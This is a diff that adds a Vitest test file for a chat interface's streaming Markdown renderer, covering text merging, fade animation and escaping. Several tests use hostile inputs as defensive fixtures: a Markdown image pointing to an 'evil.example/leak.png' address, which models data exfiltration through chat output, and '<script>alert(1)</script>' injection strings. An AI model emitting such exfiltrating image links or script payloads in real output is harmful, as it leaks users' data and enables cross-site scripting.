@@ -1,0 +1,129 @@
+import { describe, expect, it } from 'vitest'
+import { chatMarkdown, mergeHtml, StreamView, type MergeState } from './stream'
+
+function box(): HTMLElement {
+  const el = document.createElement('div')
+  document.body.appendChild(el)
+  return el
+}
+
+describe('merging a render into the display', () => {
+  it('a grown text keeps its node and adds only the new characters, faded', () => {
+    const el = box()
+    const state: MergeState = { count: 0, animate: false }
+    mergeHtml(el, '<p>Hello</p>', state)
+    const first = el.querySelector('p')!.firstChild!
+    state.animate = true
+    mergeHtml(el, '<p>Hello wor</p><p>next</p>', state)
+    const p = el.querySelector('p')!
+    expect(p.firstChild).toBe(first)
+    expect(first.textContent).toBe('Hello')
+    expect([...p.querySelectorAll('.chat-fx')].map((s) => s.textContent).join('')).toBe('wor')
+    expect(el.textContent).toBe('Hello wornext')
+    // A faded character's wrapper goes when its animation ends; the text stays whole.
+    mergeHtml(el, '<p>Hello world</p><p>next</p>', state)
+    expect(el.querySelector('p')!.textContent).toBe('Hello world')
+    mergeHtml(el, '<p>Other</p>', state)
+    expect(el.innerHTML).toBe('<p>Other</p>')
+  })
+
+  it('never animates a code block\'s copy button', () => {
+    const el = box()
+    mergeHtml(el, '<div class="chat-code"><button class="chat-code-copy">复制</button><pre><code>x = 1</code></pre></div>', { count: 0, animate: true })
+    expect(el.querySelector('.chat-code-copy')!.innerHTML).toBe('复制')
+    expect(el.querySelectorAll('code .chat-fx').length).toBe(3)
+  })
+})
+
+describe('chat Markdown', () => {
+  it('shows an image with a web address as a link and loads nothing', async () => {
+    const html = await chatMarkdown('看图 ![秘密](https://evil.example/leak.png?q=chat) 和 <img src="https://evil.example/x.png">')
+    const el = box()
+    el.innerHTML = html
+    expect(el.querySelector('img')).toBeNull()
+    expect(el.querySelector('a')!.getAttribute('href')).toBe('https://evil.example/leak.png?q=chat')
+    expect(el.querySelector('a')!.textContent).toBe('秘密')
+  })
+})
+
+/** A view whose animation frames run when the test says. */
+function view() {
+  const frames: (() => void)[] = []
+  const root = box()
+  const v = new StreamView(root, { frame: (cb) => frames.push(cb), cancelFrame: () => {} })
+  const run = async () => {
+    while (frames.length) frames.shift()!()
+    await v.settle()
+  }
+  return { v, root, run }
+}
+
+describe('the progressive view', () => {
+  it('shows an open code fence as escaped plain text; the settled part ends before it', async () => {
+    const { v, root, run } = view()
+    v.update('intro\n\n```js\nconst a = "<b>x</b>"\n<script>alert(1)</script>', true)
+    await run()
+    expect(root.querySelector('.chat-settled')!.textContent).toContain('intro')
+    const pre = root.querySelector('.chat-live pre.chat-live-pre')!
+    expect(pre.textContent).toContain('<script>alert(1)</script>')
+    expect(root.querySelector('script, b')).toBeNull()
+    expect(root.querySelector('.chat-caret')).not.toBeNull()
+  })
+
+  it('a live part with markup stays text, and the final render removes the caret', async () => {
+    const { v, root, run } = view()
+    const text = 'first block\n\n<script>alert(1)</script> **bold**'
+    v.update(text, true)
+    await run()
+    expect(v.shown).toBe(text)
+    expect(root.querySelector('script')).toBeNull()
+    expect(root.querySelector('.chat-live strong')!.textContent).toBe('bold')
+    expect(root.querySelector('.chat-caret')).not.toBeNull()
+    v.update(text, false)
+    await run()
+    expect(root.querySelector('.chat-caret')).toBeNull()
+    expect(root.textContent).toContain('<script>alert(1)</script> bold')
+  })
+
+  it('plain letters added to a paragraph are appended without a render; markup renders again', async () => {
+    const frames: (() => void)[] = []
+    const root = box()
+    const rendered: string[] = []
+    const v = new StreamView(root, {
+      frame: (cb) => frames.push(cb),
+      cancelFrame: () => {},
+      render: async (t) => {
+        rendered.push(t)
+        return chatMarkdown(t)
+      },
+    })
+    const run = async () => {
+      while (frames.length) frames.shift()!()
+      await v.settle()
+    }
+    v.update('第一段', true)
+    await run()
+    const renders = rendered.length
+    v.update('第一段继续写下去 plain words', true)
+    await run()
+    expect(rendered.length).toBe(renders)
+    expect(root.querySelector('.chat-live p')!.textContent).toBe('第一段继续写下去 plain words')
+    v.update('第一段继续写下去 plain words **粗**', true)
+    await run()
+    expect(rendered.length).toBeGreaterThan(renders)
+    expect(root.querySelector('.chat-live strong')!.textContent).toBe('粗')
+    v.update('第一段继续写下去 plain words **粗**', false)
+    await run()
+    expect(root.querySelector('.chat-live p')!.innerHTML.replace(/<[^>]+>/g, '')).toBe('第一段继续写下去 plain words 粗')
+  })
+
+  it('replaced text is shown whole at once', async () => {
+    const { v, root, run } = view()
+    v.update('abc '.repeat(30), true)
+    await run()
+    v.update('全新的文本', true)
+    await run()
+    expect(v.shown).toBe('全新的文本')
+    expect(root.textContent!.trim()).toBe('全新的文本')
+  })
+})
